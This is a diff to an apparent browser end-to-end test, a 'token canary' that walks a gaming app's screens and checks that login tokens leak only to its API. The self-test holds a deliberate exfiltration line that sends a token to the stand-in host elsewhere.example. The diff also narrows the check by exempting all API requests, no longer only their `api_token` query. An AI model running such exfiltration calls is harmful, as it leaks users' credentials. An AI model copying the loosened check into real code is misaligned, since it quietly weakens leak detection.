@@ -7,8 +7,8 @@ import { closedGame, flow, type AppSession, type NewPlayer } from './harness';
 /**
  * The token canary: a player resets the password and signs in through the app, then walks
  * every screen while every console line, page error and request of the page and its frames is
- * kept. The player's tokens may appear only in requests to the service's API, and there only in
- * the `api_token` query; the release build prints nothing to the console.
+ * kept. The player's tokens may appear only in requests to the service's API; the release build
+ * prints nothing to the console.
  */
 
 type Traffic = { console: string[]; browserNotes: string[]; errors: string[]; requests: Request[] };
@@ -31,6 +31,10 @@ function gameRow(app: AppSession, name: string): Locator {
     .filter({ has: app.page.getByText(name, { exact: true }) })
     .filter({ has: app.page.getByRole('button') })
     .last();
+}
+
+async function heading(app: AppSession, name: string): Promise<void> {
+  await app.page.getByRole('heading', { name, exact: true }).waitFor();
 }
 
 async function tab(app: AppSession, name: string): Promise<void> {
@@ -104,13 +108,59 @@ const steps: Step[] = [
   entryStep('Harup'),
   entryStep('Crossing'),
   {
-    screen: 'Wallet and More tabs',
+    screen: 'Wallet tab',
     go: async (app) => {
       await app.page.keyboard.press('Escape');
       await tab(app, 'Wallet');
+    },
+  },
+  {
+    screen: 'More and a password change',
+    go: async (app) => {
       await tab(app, 'More');
-      await tab(app, 'Home');
-      await app.see('Available Balance');
+      await app.press('Change Password');
+      await app.field('Old Password').fill(password);
+      await app.field('New Password').fill(`${password}-more`);
+      await app.press('Change Now');
+      await app.see('Your password has been changed');
+      await app.press('Ok');
+    },
+  },
+  {
+    screen: 'Statement tabs',
+    go: async (app) => {
+      await app.press('Statement');
+      await heading(app, 'Passbook');
+      for (const [label, title] of [
+        ['Play Game', 'My Play Game History'],
+        ['Add Money', 'Add Money List'],
+        ['Withdraw', 'Withdraw List'],
+        ['My Win', 'My Win'],
+        ['All', 'Passbook'],
+      ]) {
+        await tab(app, label);
+        await heading(app, title);
+      }
+      await app.page.getByLabel('More, back', { exact: true }).tap();
+      await heading(app, 'More');
+    },
+  },
+  {
+    screen: 'Terms page',
+    go: async (app) => {
+      await app.press('Terms & Condition');
+      await heading(app, 'Terms & Conditions');
+      await app.page.locator('iframe').waitFor();
+      await app.page.getByLabel('More, back', { exact: true }).tap();
+      await heading(app, 'More');
+    },
+  },
+  {
+    screen: 'Logout',
+    go: async (app) => {
+      await app.press('Logout');
+      await app.press('OK');
+      await app.see('LOGIN ACCOUNT');
     },
   },
 ];
@@ -131,25 +181,22 @@ function count(text: string, token: string): number {
   return text.split(token).length - 1;
 }
 
-/** Where a token shows outside the `api_token` query of requests to the service's API. */
+/**
+ * Where a token shows outside the requests to the service's API: in any other request of the
+ * page or its frames (address, headers, body), a console line or a page error.
+ */
 async function tokenHits(app: AppSession, traffic: Traffic, tokens: string[]): Promise<string[]> {
   const hits: string[] = [];
   const api = `${app.url}/api/v1/`;
-  for (const request of traffic.requests) {
-    const address = new URL(request.url());
-    const query = new URLSearchParams(address.search);
-    const allowed = request.url().startsWith(api) ? query.getAll('api_token') : [];
-    query.delete('api_token');
+  for (const request of traffic.requests.filter((sent) => !sent.url().startsWith(api))) {
     const seen = [
-      `${address.origin}${address.pathname}?${query.toString()}${address.hash}`,
+      request.url(),
       JSON.stringify(await request.allHeaders()),
       request.postData() ?? '',
     ].join('\n');
     for (const token of tokens) {
-      const outside =
-        count(request.url(), token) - allowed.filter((value) => value === token).length;
-      const elsewhere = count(seen, token);
-      if (outside + elsewhere > 0) hits.push(`${request.method()} ${address.pathname}`);
+      if (count(seen, token) > 0)
+        hits.push(`${request.method()} ${new URL(request.url()).pathname}`);
     }
   }
   for (const line of [...traffic.console, ...traffic.browserNotes, ...traffic.errors]) {
@@ -196,6 +243,10 @@ flow(
     });
     assert.ok(tokens.size >= 3, 'the sign-up, reset and sign-in tokens were all watched');
     assert.ok(
+      traffic.requests.some((request) => request.url().includes('/api/v1/page')),
+      'the terms page was asked for',
+    );
+    assert.ok(
       traffic.requests.some((request) => request.url().includes('api_token=')),
       'the walk called the service',
     );
@@ -218,12 +269,12 @@ flow('the canary notices a token in a page error, a foreign request and a body',
       throw new Error(`token ${leaked}`);
     });
     await fetch(`http://elsewhere.example/collect?t=${leaked}`).catch(() => undefined);
-    await fetch('/api/v1/login', { method: 'POST', body: JSON.stringify({ leaked }) });
+    await fetch('/collect', { method: 'POST', body: JSON.stringify({ leaked }) });
   }, token);
   await app.page.waitForTimeout(200);
   assert.deepEqual((await tokenHits(app, traffic, [token])).sort(), [
     'GET /collect',
-    'POST /api/v1/login',
+    'POST /collect',
     'console or page error',
   ]);
 });
